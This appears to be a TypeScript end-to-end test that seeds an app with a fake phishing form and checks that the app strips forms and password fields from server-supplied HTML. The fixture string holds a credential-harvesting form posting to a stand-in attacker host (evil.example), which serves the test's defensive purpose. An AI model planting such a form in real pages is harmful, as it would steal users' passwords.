import { readFileSync } from 'node:fs';
import { beforeAll, describe, expect, it } from 'vitest';
import type { App } from './pages/app';
import { ActivityScreen } from './pages/activity';
import { ContentPostScreen } from './pages/content';
import { useSuite } from './suite';

type Seed = Record<string, Array<Record<string, string | number | null>>>;
const SEED_TEXT = readFileSync(new URL('../app/resources/database/data.json', import.meta.url), 'utf8');

// A fake sign-in prompt as a compromised back office might publish it.
const PHISHING =
  '<p>Confirme seus dados.</p>' +
  '<form action="https://evil.example/colher" method="post"><input type="password" name="senha"><button>Entrar</button></form>' +
  '<input TYPE=" PassWord " name="pin">';

const POST_ID = 9101;
const ACTIVITY_ID = 1;

const suite = useSuite();
let app: App;

beforeAll(async () => {
  const fresh = await suite.newPage();
  ({ app } = fresh);
  // the server's data would replace the planted rows
  await fresh.context.route('**/web-service/**', (route) => route.abort('internetdisconnected'));
  await fresh.context.route('**/assets/data-*.json', (route) => {
    const data = JSON.parse(SEED_TEXT) as Seed;
    const activity = data.atividades.find((a) => a.id === ACTIVITY_ID);
    if (!activity) throw new Error('the seed has no activity 1');
    activity.resumo = PHISHING;
    data.posts.push({
      id: POST_ID,
      evento_id: 1,
      post_categoria_id: 1,
      titulo: 'Aviso',
      post: PHISHING,
      alias: 'aviso',
      status: 1,
      criacao: '2019-09-01 10:00:00',
      posicao: 99,
    });
    return route.fulfill({ contentType: 'application/json', body: JSON.stringify(data) });
  });
  await app.open();
});

describe('HTML fields from the server', () => {
  // Each case is a function because app is still unset when this table is built; it is read only
  // when the test runs.
  it.each([
    ['an activity summary', async () => (await new ActivityScreen(app, ACTIVITY_ID).visit()).summary],
    ['a post body', async () => (await new ContentPostScreen(app).visit(POST_ID)).body],
  ])('%s keeps its text and loses the form and every password field', async (_field, open) => {
    const shown = await open();
    // Waiting for the kept paragraph comes first, since a count of 0 on a screen not yet filled
    // would prove nothing.
    await shown.getByText('Confirme seus dados.').waitFor();
    // the fixture's only inputs are password fields
    expect(await shown.locator('form, input').count()).toBe(0);
  });
});
